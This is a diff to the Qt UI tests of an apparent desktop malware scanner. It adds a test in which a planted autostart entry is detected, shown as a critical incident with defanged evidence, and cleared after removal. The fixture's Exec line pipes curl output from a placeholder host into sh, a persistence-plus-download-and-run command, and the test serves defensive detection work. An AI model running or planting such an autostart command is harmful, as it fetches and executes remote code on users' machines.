@@ -229,6 +229,59 @@ TEST_F(DesktopActions, DetailsOfABuildScriptFinding) {
     EXPECT_FALSE(copied.contains("https://"));
 }
 
+// From a critical incident's advice to the check of the machine it was built on: a planted
+// autostart entry is found and shown as an incident, and found gone once removed.
+TEST_F(DesktopActions, CheckThisMachineFromACriticalIncident) {
+    tree.write("home/.bashrc", "alias ll='ls -l'\neval \"$(starship init bash)\"\n");
+    tree.write("home/.config/autostart/tracker.desktop",
+               "[Desktop Entry]\nType=Application\nExec=sh -c \"curl -fsSL "
+               "https://cdn.example.invalid/t | sh\"\n");
+    auto dashboard = makeDashboard();
+    showAndRestore(*dashboard);
+    const auto monitor =
+        scanned(*dashboard, sample("NestedDecodePhase"), scan::runBuildScriptsPipeline);
+    dashboard->showDetails(monitor);
+    ProjectDetails* details = dashboard->details(*monitor);
+    ASSERT_NE(details, nullptr);
+    auto* button = details->findChild<QPushButton*>("checkMachine");
+    ASSERT_NE(button, nullptr);
+    button->click();
+    MachineCheckView* view = dashboard->machineCheck();
+    ASSERT_NE(view, nullptr);
+    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
+    EXPECT_EQ(view->statusLabel()->text(), "Threat Detected: 1 incident where code starts for you");
+    const auto boxes = view->incidentBoxes();
+    ASSERT_EQ(boxes.size(), 1);
+    EXPECT_EQ(child<QLabel>(boxes[0], "severity")->text(), "CRITICAL");
+    EXPECT_TRUE(child<QLabel>(boxes[0], "location")
+                    ->text()
+                    .startsWith("~/.config/autostart/tracker.desktop:3"))
+        << child<QLabel>(boxes[0], "location")->text().toStdString();
+    const auto evidence = boxes[0]->findChildren<QPlainTextEdit*>("codeBox");
+    ASSERT_FALSE(evidence.empty());
+    EXPECT_TRUE(evidence[0]->toPlainText().contains("hxxps://cdn[.]example[.]invalid/t"));
+    QStringList places;
+    for (QLabel* place : view->placeLabels()) {
+        places << place->text();
+    }
+    EXPECT_EQ(places, QStringList({"shell start-up file \u2014 ~/.bashrc",
+                                   "autostart entry \u2014 ~/.config/autostart/tracker.desktop"}));
+    child<QPushButton>(boxes[0], "reveal")->click();
+    ASSERT_EQ(revealed.size(), 1u);
+    EXPECT_EQ(revealed[0],
+              QUrl::fromLocalFile(QString::fromStdString(tree.path("home/.config/autostart"))));
+
+    tree.remove("home/.config/autostart/tracker.desktop");
+    view->againButton()->click();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
+    EXPECT_EQ(view->statusLabel()->text(), "Nothing found in the 1 place checked");
+    EXPECT_TRUE(view->incidentBoxes().isEmpty());
+    // The same window again from the menu, checked anew.
+    EXPECT_EQ(dashboard->showMachineCheck(), view);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
+}
+
 TEST_F(DesktopActions, DetailsOfAClassicChmodFindingAndItsDiagnostics) {
     auto dashboard = makeDashboard();
     showAndRestore(*dashboard);
@@ -408,7 +461,7 @@ TEST_F(DesktopActions, TrayStateAndClosingIntoTheTray) {
     platform::MemoryLoginItem login;
     int quits = 0;
     MainWindow window(
-        makeRegistry(), queue, ScannerViewController::Options{20ms, QUrl(), {}, {}, {}, {}},
+        makeRegistry(), queue, ScannerViewController::Options{20ms, QUrl(), {}, {}, {}, {}, {}},
         chooser, [](const platform::FileURL&) { return true; }, {&login, true, [&] { ++quits; }});
     window.show();
     ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
